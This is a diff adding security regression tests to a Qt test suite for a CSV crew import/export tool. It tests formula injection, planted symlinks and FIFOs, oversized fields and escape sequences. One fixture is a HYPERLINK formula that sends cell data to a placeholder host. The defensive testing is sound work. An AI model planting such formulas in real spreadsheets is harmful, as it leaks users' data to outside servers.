@@ -5,12 +5,18 @@
 
 #include <QBuffer>
 #include <QDir>
+#include <QDirIterator>
 #include <QFile>
 #include <QImageWriter>
 #include <QProcess>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QtEndian>
+
+#include <sys/resource.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 using namespace testing_support;
 
@@ -32,13 +38,21 @@ struct Run {
     QString err;
 };
 
-Run run(const QString &directory, const QStringList &arguments)
+// Within timeoutMs, or the run counts as never ended (exit code -1), as does a crash; with a
+// limit on the address space when one is given.
+Run run(const QString &directory, const QStringList &arguments, int timeoutMs = 120000, rlim_t addressSpace = 0)
 {
     QProcess process;
     process.setWorkingDirectory(directory);
+    if (addressSpace) {
+        process.setChildProcessModifier([addressSpace] {
+            const struct rlimit limit {addressSpace, addressSpace};
+            ::setrlimit(RLIMIT_AS, &limit);
+        });
+    }
     process.start(QStringLiteral(TRIPULACAO), arguments);
     Run result;
-    if (!process.waitForFinished(120000) || process.exitStatus() != QProcess::NormalExit)
+    if (!process.waitForFinished(timeoutMs) || process.exitStatus() != QProcess::NormalExit)
         return result;
     result.exitCode = process.exitCode();
     result.out = QString::fromUtf8(process.readAllStandardOutput());
@@ -132,6 +146,13 @@ private slots:
     void badRowWritesNothingAndNamesItsLine();
     void importKeepsTheEditorsRules_data();
     void importKeepsTheEditorsRules();
+    void hugeFieldIsAnErrorNotAnAbort();
+    void reportShowsEveryCharacter();
+    void reportThatCannotBeWrittenIsAFailure();
+    void formulaNamesComeBackFromASpreadsheet_data();
+    void formulaNamesComeBackFromASpreadsheet();
+    void hostileFilesEndSound_data();
+    void hostileFilesEndSound();
 
     void restoreBringsBackTheOriginal();
     void restoreReplacesAFileThatIsNoDatabase();
@@ -352,6 +373,10 @@ void TripulacaoTest::editedCsvAppliesExactlyTheIntendedChanges_data()
                                                                  << QStringList{"Ana Rita", "Bruno", "Carla"} << same;
     QTest::newRow("a name made of spaces is a name") << QByteArray("rowid,Nome\n3,\"  \"\n")
                                                      << QStringList{"Ana", "Bruno", "  "} << same;
+    QTest::newRow("a blank line before a semicolon header") << QByteArray("\r\nrowid;Nome\r\n2;Bruno, o Alves\r\n")
+                                                            << QStringList{"Ana", "Bruno, o Alves", "Carla"} << same;
+    QTest::newRow("names kept as text behind a quote") << QByteArray("rowid,Nome\n1,'=1+2\n2,''-3\n3,'Carla\n")
+                                                       << QStringList{"=1+2", "'-3", "'Carla"} << same;
 }
 
 void TripulacaoTest::editedCsvAppliesExactlyTheIntendedChanges()
@@ -430,6 +455,13 @@ void TripulacaoTest::badRowWritesNothingAndNamesItsLine_data()
     QTest::newRow("unknown column") << QByteArray("rowid,Nome,Idade\n1,Ana Maria,30\n") << 321 << "linha 1: a coluna 'Idade' não existe";
     QTest::newRow("no rowid column") << QByteArray("Nome\nAna Maria\n") << 321 << "linha 1: falta a coluna 'rowid'";
     QTest::newRow("empty file") << QByteArray() << 321 << "linha 1: o ficheiro está vazio";
+    QTest::newRow("a photo that is a FIFO") << QByteArray("rowid,Foto\n1,pics/c.wmf\n2,pics/canal.bmp\n") << 75
+                                            << "linha 3: a foto 'pics/canal.bmp': Erro de acesso ao caminho ou ficheiro";
+    // Told with every character shown, and whole: the NUL bytes of UTF-16 once cut it short.
+    QTest::newRow("UTF-16") << QByteArray("\xff\xfer\0o\0w\0i\0d\0,\0N\0o\0m\0e\0\r\0\n\0", 26) << 321
+                            << "r\\x00o\\x00w\\x00i\\x00d\\x00' não existe";
+    QTest::newRow("a field over 1 MB") << "rowid,Nome\n1,Ana Maria\n2," + QByteArray(2 * 1024 * 1024, 'B') + "\n" << 321
+                                       << "linha 3: um campo passa de 1 MB";
 }
 
 void TripulacaoTest::badRowWritesNothingAndNamesItsLine()
@@ -444,10 +476,12 @@ void TripulacaoTest::badRowWritesNothingAndNamesItsLine()
     qToLittleEndian<qint32>(20000, huge.data() + 18);
     qToLittleEndian<qint32>(20000, huge.data() + 22);
     QVERIFY(writeFile(gamePath(QStringLiteral("pics/enorme.bmp")), huge));
+    QCOMPARE(::mkfifo(QFile::encodeName(gamePath(QStringLiteral("pics/canal.bmp"))).constData(), 0600), 0);
     QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), csv));
     const QByteArray before = fileBytes(gamePath(Database));
 
-    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
+    // Bounded: a FIFO once held the import, and the game's write lock with it, for ever.
+    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")}, 30000);
     QCOMPARE(result.exitCode, 1);
     QVERIFY2(isOneLine(result.err), qPrintable(result.err));
     QVERIFY2(result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro %1: ").arg(number)), qPrintable(result.err));
@@ -740,6 +774,264 @@ void TripulacaoTest::adjustRefusesWhatIsNoPicture()
     QCOMPARE(result.exitCode, 1);
     QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro %1:").arg(number)), qPrintable(result.err));
     QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("foto.bmp"))));
+}
+
+void TripulacaoTest::hugeFieldIsAnErrorNotAnAbort()
+{
+    makeThreeAstronauts();
+    QFile csv(gamePath(QStringLiteral("editado.csv")));
+    QVERIFY(csv.open(QIODevice::WriteOnly));
+    csv.write("rowid,Nome\n1,Ana Maria\n2,\"");
+    const QByteArray block(1024 * 1024, 'N');
+    for (int i = 0; i < 200; ++i)
+        QVERIFY(csv.write(block) == block.size());
+    csv.write("\"\n");
+    csv.close();
+    const QByteArray before = fileBytes(gamePath(Database));
+
+    // 200 MB in one field, under 1.5 GB of address space: refused with its line, before it is
+    // read whole. The sanitizers reserve more address space than that for themselves.
+    const rlim_t limit = ZYL_SANITIZED ? 0 : rlim_t(1536) * 1024 * 1024;
+    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")}, 120000, limit);
+    QCOMPARE(result.exitCode, 1);
+    QVERIFY2(isOneLine(result.err), qPrintable(result.err));
+    QVERIFY2(result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro 321: ")), qPrintable(result.err));
+    QVERIFY2(result.err.contains(QStringLiteral("linha 3: um campo passa de 1 MB")), qPrintable(result.err));
+    QCOMPARE(fileBytes(gamePath(Database)), before);
+}
+
+void TripulacaoTest::reportShowsEveryCharacter()
+{
+    makeThreeAstronauts();
+    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), QByteArray("rowid,Nome\n1,\"A\0n\x1b[2Ja\"\n", 24)));
+    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv"), QStringLiteral("--verificar")});
+    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
+    QVERIFY2(result.out.contains(QStringLiteral("o nome 'Ana' passa a 'A\\x00n\\x1b[2Ja'.")), qPrintable(result.out));
+    QVERIFY(!result.out.contains(QChar(0)) && !result.out.contains(QChar(0x1b)));
+}
+
+void TripulacaoTest::reportThatCannotBeWrittenIsAFailure()
+{
+    if (!QFileInfo::exists(QStringLiteral("/dev/full")))
+        QSKIP("no /dev/full");
+    makeThreeAstronauts();
+    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome\n1,Ana Maria\n"));
+    QProcess process;
+    process.setWorkingDirectory(m_game->path());
+    process.setStandardOutputFile(QStringLiteral("/dev/full"));
+    process.start(QStringLiteral(TRIPULACAO), {QStringLiteral("importar"), QStringLiteral("editado.csv"), QStringLiteral("--verificar")});
+    QVERIFY(process.waitForFinished(60000));
+    const QString err = QString::fromUtf8(process.readAllStandardError());
+    QCOMPARE(process.exitCode(), 1);
+    QVERIFY2(isOneLine(err) && err.startsWith(QStringLiteral("zylcrew-tripulacao: erro 61: ")), qPrintable(err));
+}
+
+namespace {
+
+// The fields of a CSV file as a spreadsheet takes them in: quotes as RFC 4180 has them.
+QList<QList<QByteArray>> spreadsheetCells(const QByteArray &csv, char delimiter)
+{
+    QList<QList<QByteArray>> rows{{}};
+    QByteArray cell;
+    bool quoted = false;
+    for (qsizetype i = csv.startsWith("\xEF\xBB\xBF") ? 3 : 0; i < csv.size(); ++i) {
+        const char c = csv[i];
+        if (quoted) {
+            if (c == '"' && i + 1 < csv.size() && csv[i + 1] == '"')
+                cell += csv[++i];
+            else if (c == '"')
+                quoted = false;
+            else
+                cell += c;
+        } else if (c == '"') {
+            quoted = true;
+        } else if (c == delimiter) {
+            rows.last() << cell;
+            cell.clear();
+        } else if (c == '\n') {
+            rows.last() << cell;
+            cell.clear();
+            rows << QList<QByteArray>{};
+        } else if (c != '\r') {
+            cell += c;
+        }
+    }
+    if (!rows.last().isEmpty() || !cell.isEmpty())
+        rows.last() << cell;
+    else
+        rows.removeLast();
+    return rows;
+}
+
+// A spreadsheet in a Portuguese locale opening the export and saving it again: a cell that
+// starts a formula is run and saved as its result (here, an error value for all of them); a
+// cell behind a single quote is text and saved as it is; every cell quoted, semicolons between.
+QByteArray spreadsheetResave(const QByteArray &csv)
+{
+    QByteArray saved;
+    for (const QList<QByteArray> &row : spreadsheetCells(csv, ',')) {
+        QByteArrayList cells;
+        for (QByteArray cell : row) {
+            if (!cell.isEmpty() && QByteArrayView("=+-@").contains(cell.front()) && cell.toDouble() == 0 && cell != "-0")
+                cell = "#NOME?";
+            cells << '"' + cell.replace("\"", "\"\"") + '"';
+        }
+        saved += cells.join(';') + "\r\n";
+    }
+    return saved;
+}
+
+} // namespace
+
+void TripulacaoTest::formulaNamesComeBackFromASpreadsheet_data()
+{
+    QTest::addColumn<QString>("spreadsheet");
+    QTest::newRow("a spreadsheet-style re-save") << "fixture";
+    QTest::newRow("LibreOffice Calc") << "soffice";
+}
+
+void TripulacaoTest::formulaNamesComeBackFromASpreadsheet()
+{
+    QFETCH(QString, spreadsheet);
+    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+    if (spreadsheet == QLatin1String("soffice") && soffice.isEmpty())
+        QSKIP("LibreOffice Calc is not installed (scripts/install-deps test)");
+
+    const QStringList formulas{QStringLiteral("=HYPERLINK(\"http://example.invalid/?x=\"&B3,\"Ver foto\")"), QStringLiteral("=1+2"),
+        QStringLiteral("+351 912"), QStringLiteral("-3"), QStringLiteral("@SUM(A1)"), QStringLiteral("'=7"), QStringLiteral("Ana")};
+    std::vector<FixtureRow> rows;
+    for (const QString &name : formulas)
+        rows.push_back({name, m_bmp});
+    QVERIFY(createCrewDatabase(gamePath(Database), rows));
+    const QStringList before = query(gamePath(Database), CrewDump);
+
+    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);
+    const QByteArray exported = fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv")));
+    for (const QList<QByteArray> &row : spreadsheetCells(exported, ',')) {
+        for (const QByteArray &cell : row)
+            QVERIFY2(cell.isEmpty() || !QByteArrayView("=+-@\t\r").contains(cell.front()), cell.constData());
+    }
+
+    QByteArray saved;
+    if (spreadsheet == QLatin1String("fixture")) {
+        saved = spreadsheetResave(exported);
+    } else {
+        const QString profile = gamePath(QStringLiteral("perfil"));
+        QProcess office;
+        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+        environment.insert(QStringLiteral("HOME"), profile);
+        office.setProcessEnvironment(environment);
+        office.setWorkingDirectory(m_game->path());
+        office.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + profile, QStringLiteral("--headless"),
+                                  QStringLiteral("--infilter=CSV:44,34,76,1"),
+                                  QStringLiteral("--convert-to"), QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76,1"),
+                                  QStringLiteral("--outdir"), gamePath(QStringLiteral("calc")), gamePath(QStringLiteral("saida/tripulacao.csv"))});
+        const bool finished = office.waitForFinished(120000);
+        if (!finished)
+            office.kill();
+        QVERIFY2(finished && office.exitCode() == 0, office.readAllStandardError().constData());
+        saved = fileBytes(gamePath(QStringLiteral("calc/tripulacao.csv")));
+    }
+    QVERIFY(!saved.isEmpty());
+    QVERIFY(writeFile(gamePath(QStringLiteral("saida/tripulacao.csv")), saved));
+
+    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")});
+    QVERIFY2(result.exitCode == 0, qPrintable(result.err + result.out));
+    QVERIFY2(result.out.contains(QStringLiteral("%1 registos lidos; 0 alterados.").arg(formulas.size())), qPrintable(result.out));
+    QCOMPARE(::names(gamePath(Database)), formulas);
+    QCOMPARE(query(gamePath(Database), CrewDump), before);
+}
+
+void TripulacaoTest::hostileFilesEndSound_data()
+{
+    QTest::addColumn<QStringList>("arguments");
+    QTest::addColumn<QString>("planted"); // what is put in the way first
+    QTest::addColumn<int>("number");
+    QTest::addColumn<QString>("told");
+
+    const QStringList exportTo{"exportar", "saida"};
+    const QString link = QStringLiteral("é uma ligação simbólica");
+    const QString fifo = QStringLiteral("não é um ficheiro normal (é um FIFO)");
+    QTest::newRow("export: the CSV a link to a file outside") << exportTo << "saida/tripulacao.csv -> fora.txt" << 75
+                                                             << "'saida/tripulacao.csv': " + link;
+    QTest::newRow("export: a photo a link to a file outside") << exportTo << "saida/fotos/1.bmp -> fora.txt" << 75
+                                                              << "'saida/fotos/1.bmp': " + link;
+    QTest::newRow("export: the photos' folder a link to a folder outside") << exportTo << "saida/fotos -> fora" << 75
+                                                                           << "'saida/fotos': " + link;
+    QTest::newRow("export: a FIFO where a photo goes") << exportTo << "saida/fotos/1.bmp fifo" << 75
+                                                       << "'saida/fotos/1.bmp': " + fifo;
+    QTest::newRow("export: into a regular file") << exportTo << "saida file" << 75
+                                                 << "'saida': é um ficheiro, não uma pasta";
+    const QString crewName = QStringLiteral("é o nome de um ficheiro da tripulação do jogo");
+    for (const char *name : {"stshv11.avm", "stshv11.avm.bak", "STSHV11.AVM", "stshv11.avm.bak.part", "stshv11.avm-journal",
+                             "stshv11.avm-wal", "stshv11.avm-shm", "stshv11.avm.1.bak", "./stshv11.avm"})
+        QTest::addRow("adjust: output named %s", name) << QStringList{"ajustar", "pics/a.bmp", name} << "" << 75
+                                                       << QStringLiteral("'%1': ").arg(QLatin1StringView(name)) + crewName;
+    QTest::newRow("adjust: the input a FIFO") << QStringList{"ajustar", "entrada.png", "foto.bmp"} << "entrada.png fifo" << 75
+                                              << "'entrada.png': " + fifo;
+    QTest::newRow("adjust: the output a FIFO") << QStringList{"ajustar", "pics/a.bmp", "foto.bmp"} << "foto.bmp fifo" << 75
+                                               << "'foto.bmp': " + fifo;
+    QTest::newRow("adjust: the output a link to a file outside") << QStringList{"ajustar", "pics/a.bmp", "foto.bmp"}
+                                                                 << "foto.bmp -> fora.txt" << 75 << "'foto.bmp': " + link;
+    QTest::newRow("restore: the crew file a FIFO") << QStringList{"repor"} << "stshv11.avm fifo" << 75
+                                                   << "stshv11.avm': " + fifo;
+}
+
+void TripulacaoTest::hostileFilesEndSound()
+{
+    QFETCH(QStringList, arguments);
+    QFETCH(QString, planted);
+    QFETCH(int, number);
+    QFETCH(QString, told);
+
+    makeThreeAstronauts();
+    QVERIFY(writeFile(gamePath(QStringLiteral("fora.txt")), "intacto"));
+    QVERIFY(QDir(m_game->path()).mkpath(QStringLiteral("fora")));
+    QVERIFY(QDir(m_game->path()).mkpath(QStringLiteral("saida")));
+    if (planted.startsWith(QLatin1String("stshv11.avm"))) {
+        QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
+        QVERIFY(QFile::remove(gamePath(Database)));
+    }
+    const QString name = planted.section(u' ', 0, 0);
+    if (planted.contains(QLatin1String(" -> "))) {
+        QVERIFY(QDir(m_game->path()).mkpath(QFileInfo(gamePath(name)).path()));
+        const QString target = QDir(QFileInfo(gamePath(name)).path()).relativeFilePath(gamePath(planted.section(u' ', 2)));
+        QVERIFY(QFile::link(target, gamePath(name)));
+    } else if (planted.endsWith(QLatin1String(" fifo"))) {
+        QVERIFY(QDir(m_game->path()).mkpath(QFileInfo(gamePath(name)).path()));
+        QCOMPARE(::mkfifo(QFile::encodeName(gamePath(name)).constData(), 0600), 0);
+    } else if (planted.endsWith(QLatin1String(" file"))) {
+        QVERIFY(QDir(gamePath(name)).removeRecursively());
+        QVERIFY(writeFile(gamePath(name), "intacto"));
+    }
+    // A FIFO in the crew file's place is not opened here either.
+    const bool crewIsFile = QFileInfo(gamePath(Database)).isFile();
+    const QStringList crewBefore = crewIsFile ? query(gamePath(Database), CrewDump) : QStringList();
+    const QByteArray crewBytes = crewIsFile ? fileBytes(gamePath(Database)) : QByteArray();
+
+    const Run result = run(m_game->path(), arguments, 30000);
+    QCOMPARE(result.exitCode, 1);
+    QVERIFY2(isOneLine(result.err) && result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro %1: ").arg(number)),
+        qPrintable(result.err));
+    QVERIFY2(result.err.contains(told), qPrintable(result.err));
+
+    // Nothing written outside, over the crew's files, or left behind.
+    QCOMPARE(fileBytes(gamePath(QStringLiteral("fora.txt"))), QByteArray("intacto"));
+    QCOMPARE(QDir(gamePath(QStringLiteral("fora"))).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), QStringList());
+    QCOMPARE(QFileInfo(gamePath(Database)).isFile(), crewIsFile);
+    if (crewIsFile) {
+        QCOMPARE(fileBytes(gamePath(Database)), crewBytes);
+        QCOMPARE(query(gamePath(Database), CrewDump), crewBefore);
+    }
+    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("saida/tripulacao.csv"))) || planted.startsWith(QLatin1String("saida/tripulacao.csv")));
+    QDirIterator all(m_game->path(), QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
+    while (all.hasNext()) {
+        const QString found = all.next();
+        QVERIFY2(!found.endsWith(QLatin1String(".part")), qPrintable(found));
+    }
+    for (const QString &crewFile : {QStringLiteral("STSHV11.AVM"), QStringLiteral("stshv11.avm-journal"), QStringLiteral("stshv11.avm-wal"),
+                                    QStringLiteral("stshv11.avm-shm"), QStringLiteral("stshv11.avm.1.bak")})
+        QVERIFY2(!QFileInfo::exists(gamePath(crewFile)), qPrintable(crewFile));
 }
 
 QTEST_MAIN(TripulacaoTest)
